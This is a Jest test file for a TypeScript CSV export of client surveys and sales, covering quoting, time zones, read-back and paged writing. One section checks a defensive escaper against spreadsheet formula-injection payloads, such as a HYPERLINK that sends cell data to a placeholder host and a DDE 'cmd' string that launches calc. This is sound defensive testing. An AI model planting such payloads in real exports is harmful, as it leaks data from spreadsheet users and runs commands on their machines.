import type { Client, Reponse, Sale } from '../backend/records';
import { CsvFormat, CsvWriter, columnPositions, connectsCsv, connectsFormat, inertText, quote, readCsv, readRows, salesCsv, salesFormat, shortLocalDate } from './csv';

/**
 * Locale and time zone are fixed so that the expected dates do not depend on the machine running
 * the tests.
 */
const fr = shortLocalDate('fr-FR', 'UTC');

function text(questionId: number, label: string, response: string | null): Reponse {
  return { QuestionId: questionId, Question: { Id: questionId, Label: label }, Response: response, ReponseItems: [] };
}
/**
 * `Response` is null here, so the cell's text can come from the items alone; with an empty list
 * the cell is empty.
 */
function choices(questionId: number, label: string, items: string[]): Reponse {
  return { QuestionId: questionId, Question: { Id: questionId, Label: label }, Response: null, ReponseItems: items.map((l) => ({ QuestionItem: { Label: l } })) };
}
function sale(category: string, quantity: number | string): Sale {
  return { Category: { Name: category }, Quantity: quantity };
}

describe('connect.csv', () => {
  it('writes the header alone when no connect was loaded', () => {
    // With no first record the header has no question columns, but "Ventes" is still written.
    expect(connectsCsv([], fr)).toBe('"No. ";"Auteur";"Date";"Ventes"\n');
  });

  it('orders answers by question, spreads chosen items over lines and runs sales past "Ventes"', () => {
    const clients: Client[] = [
      {
        User: { Name: 'Awa Ngono' },
        CreatedDate: '2020-03-05T10:15:00.000Z',
        Reponses: [choices(12, 'Langues', ['Français', 'Anglais', 'Ewondo']), text(3, 'Nom', 'Mbarga')],
        Sales: [sale('Savon 250 g', 2), sale('Savon 1 kg', 1)],
      },
      {
        User: { Name: 'Jean' },
        CreatedDate: '2020-12-31T23:59:59.000Z',
        Reponses: [text(3, 'Nom', 'Il a dit "oui"'), choices(12, 'Langues', []), text(20, 'Extra', 'x')],
      },
    ];
    // The first connect's answers, given as 12 then 3, fix the header as "Nom", "Langues". The
    // second connect has a third answer, so its "x" lands under "Ventes" and its own empty cell
    // follows one position later: rows are not aligned to the header by question.
    expect(connectsCsv(clients, fr)).toBe(
      '"No. ";"Auteur";"Date";"Nom";"Langues";"Ventes"\n' +
        '"1";"Awa Ngono";"05/03/2020";"Mbarga";"Français\nAnglais\nEwondo";"";"Savon 250 g";"2";"Savon 1 kg";"1"\n' +
        '"2";"Jean";"31/12/2020";"Il a dit ""oui""";"";"x";""\n',
    );
  });

  it('leaves cells empty for missing author, date, label and text', () => {
    const clients: Client[] = [{ Reponses: [{ QuestionId: 1, Response: null }], Sales: [{ Quantity: 4 }] }];
    // The answer without a question still takes a column, headed by an empty label. In the row,
    // the last three cells are the one under "Ventes", the missing category and the quantity.
    expect(connectsCsv(clients, fr)).toBe('"No. ";"Auteur";"Date";"";"Ventes"\n"1";"";"";"";"";"";"4"\n');
  });

  it('dates a connect in the chosen time zone', () => {
    // Douala is one hour ahead of UTC, so 23:30 on the 5th is already 00:30 on the 6th.
    const douala = shortLocalDate('fr-FR', 'Africa/Douala');
    expect(connectsCsv([{ CreatedDate: '2020-03-05T23:30:00Z' }], douala)).toBe('"No. ";"Auteur";"Date";"Ventes"\n"1";"";"06/03/2020";""\n');
  });
});

describe('saleData.csv', () => {
  it('writes an unquoted header and quoted data lines', () => {
    const sales: Sale[] = [
      { ...sale('Savon 250 g', 3), User: { Name: 'Awa' }, CreatedDate: '2020-02-29T08:00:00Z' },
      { ...sale('Huile "extra"', '12'), User: { Name: 'Paul' }, CreatedDate: '2021-01-01T00:00:00Z' },
    ];
    // A quantity given as a number or as a string is written alike, between quotes.
    expect(salesCsv(sales, fr)).toBe(
      'No. ;Produit;Quantité;Vendeur;Date\n' + '"1";"Savon 250 g";"3";"Awa";"29/02/2020"\n' + '"2";"Huile ""extra""";"12";"Paul";"01/01/2021"\n',
    );
  });

  it('writes the header alone for a period without sales', () => {
    expect(salesCsv([], fr)).toBe('No. ;Produit;Quantité;Vendeur;Date\n');
  });
});

describe('reading a file back', () => {
  it('gives the cells as written, multi-line cells and quotes included', () => {
    const csv = connectsCsv(
      [
        { User: { Name: 'A;B' }, CreatedDate: '2020-03-05T10:00:00Z', Reponses: [choices(1, 'Q "1"', ['x', 'y']), text(2, 'Q2', 'a "b"')], Sales: [sale('S', 5)] },
        { User: { Name: 'C' }, CreatedDate: '2020-03-06T10:00:00Z', Reponses: [text(1, 'Q "1"', '')] },
      ],
      fr,
    );
    const table = readCsv(csv);
    expect(table.headerRow).toEqual(['No. ', 'Auteur', 'Date', 'Q "1"', 'Q2', 'Ventes']);
    // Rows keep their own lengths, 8 and 5 cells here, with no filling up to the header. The
    // separator in "A;B" and the line break in "x\ny" stay inside their cells because these are
    // quoted.
    expect(table.csvData).toEqual([
      ['1', 'A;B', '05/03/2020', 'x\ny', 'a "b"', '', 'S', '5'],
      ['2', 'C', '06/03/2020', '', ''],
    ]);
    // The positions follow the widest row, not the header's six cells, so that sales past "Ventes"
    // get columns too.
    expect(columnPositions(table.csvData)).toEqual([0, 1, 2, 3, 4, 5, 6, 7]);
  });

  it('keeps the trailing space of the unquoted sales header', () => {
    // Cells come back as text: the quantity 1 is read as '1', and the missing seller and date as
    // empty strings.
    expect(readCsv(salesCsv([sale('S', 1)], fr))).toEqual({
      headerRow: ['No. ', 'Produit', 'Quantité', 'Vendeur', 'Date'],
      csvData: [['1', 'S', '1', '', '']],
    });
  });

  it('reads a header-only file as no rows', () => {
    expect(readCsv(connectsCsv([], fr))).toEqual({ headerRow: ['No. ', 'Auteur', 'Date', 'Ventes'], csvData: [] });
    expect(columnPositions([])).toEqual([]);
  });

  it.each([
    ['plain', '"plain"'],
    ['', '""'],
    ['"', '""""'],
    ['a\nb', '"a\nb"'],
  ])('quotes %j as %j', (cell, written) => {
    expect(quote(cell)).toBe(written);
  });
});

describe('text that a spreadsheet would run as a formula', () => {
  it.each([
    ['=HYPERLINK("http://x.example/?d="&A1;"Voir")', `'=HYPERLINK("http://x.example/?d="&A1;"Voir")`],
    ['+cmd|\' /C calc\'!A0', `'+cmd|' /C calc'!A0`],
    ['-2+3+cmd|\' /C calc\'!A0', `'-2+3+cmd|' /C calc'!A0`],
    ['@SUM(A1:A9)', `'@SUM(A1:A9)`],
    ['\t=1+1', `'\t=1+1`],
    ['\r=1+1', `'\r=1+1`],
    ['-', `'-`],
    // Plain numbers run nothing: as typed.
    ['-3', '-3'],
    ['-3.86', '-3.86'],
    ['-3,86', '-3,86'],
    ['+237690000001', '+237690000001'],
    // Nothing else changes: a formula sign further in, a quote already first, empty.
    ['Mbarga = chef', 'Mbarga = chef'],
    ['Français\n=1+1', 'Français\n=1+1'],
    ["'=1", "'=1"],
    ['', ''],
  ])('%j is written %j', (typed, written) => {
    expect(inertText(typed)).toBe(written);
  });

  it('is written after a quote wherever people typed it, and the numbers and dates of the file stay', () => {
    const clients: Client[] = [
      {
        User: { Name: '@Awa' },
        CreatedDate: '2020-03-05T10:15:00.000Z',
        Reponses: [text(3, '=Nom', '=HYPERLINK("http://x.example";"Voir")'), text(4, 'Position', '-3.86'), choices(12, 'Langues', ['+Ewondo', 'Français'])],
        Sales: [sale('-Savon', -2)],
      },
    ];
    expect(connectsCsv(clients, fr)).toBe(
      `"No. ";"Auteur";"Date";"'=Nom";"Position";"Langues";"Ventes"\n` +
        `"1";"'@Awa";"05/03/2020";"'=HYPERLINK(""http://x.example"";""Voir"")";"-3.86";"'+Ewondo\nFrançais";"";"'-Savon";"-2"\n`,
    );
    expect(salesCsv([{ ...sale('=Savon', -2), User: { Name: '+Paul' }, CreatedDate: '2020-02-29T08:00:00Z' }], fr)).toBe(
      `No. ;Produit;Quantité;Vendeur;Date\n"1";"'=Savon";"-2";"'+Paul";"29/02/2020"\n`,
    );
    // Read back, the cell keeps its quote: the table on the screen shows what the file holds.
    expect(readCsv(connectsCsv(clients, fr)).csvData[0][3]).toBe(`'=HYPERLINK("http://x.example";"Voir")`);
  });
});

describe('a file written a page at a time', () => {
  // Every third connect has a sale, the first with quantity 0, which must be written as "0" and
  // not as an empty cell.
  const clients: Client[] = Array.from({ length: 9 }, (_, i) => ({
    User: { Name: `R${i}` },
    CreatedDate: `2020-03-0${1 + (i % 9)}T10:00:00.000Z`,
    // The first connect's answers make the header: a later one with other questions must not change it.
    Reponses: i === 0 ? [choices(12, 'Langues', ['Français', 'Anglais']), text(3, 'Nom', 'Mbarga')] : [text(3, 'Nom', `N "${i}"`), text(20, 'Extra', 'x\ny')],
    Sales: i % 3 ? [] : [sale('Savon', i)],
  }));
  const sales: Sale[] = clients.map((c, i) => ({ ...sale(`C${i}`, i + 1), User: c.User, CreatedDate: c.CreatedDate }));
  /** The records cut into pages of `size`, with an empty page first as a service may answer. */
  const cut = <T>(records: T[], size: number): T[][] => [[], ...Array.from({ length: Math.ceil(records.length / size) }, (_, p) => records.slice(p * size, (p + 1) * size))];

  function pagedWrite<T>(format: CsvFormat<T>, records: T[], size: number) {
    const writer = new CsvWriter(format);
    const rows: string[][] = [];
    // The leading empty page gives no text and no rows. It must not settle the header either, or
    // the question columns of the first real record would be lost.
    for (const page of cut(records, size)) rows.push(...readRows(writer.add(page)));
    return { text: writer.text(), headerRow: readRows(writer.headerLine())[0], csvData: rows };
  }

  // Sizes of 1 to 8 split the nine records, 9 fits them exactly and 50 leaves the page short. With
  // pages of 4 the last page holds one record, which must still be numbered 9: the count runs on
  // across pages.
  it.each([1, 2, 4, 8, 9, 50])('gives the text of one write, and its rows read back, for pages of %i', (size) => {
    const census = connectsCsv(clients, fr);
    // Text and rows are compared together, so the rows gathered page by page must equal those read
    // from the finished file.
    expect(pagedWrite(connectsFormat(fr), clients, size)).toEqual({ text: census, ...readCsv(census) });
    const sold = salesCsv(sales, fr);
    expect(pagedWrite(salesFormat(fr), sales, size)).toEqual({ text: sold, ...readCsv(sold) });
  });

  it('writes the header alone for no records', () => {
    const writer = new CsvWriter(connectsFormat(fr));
    expect(writer.add([])).toBe('');
    expect(writer.text()).toBe(connectsCsv([], fr));
  });
});
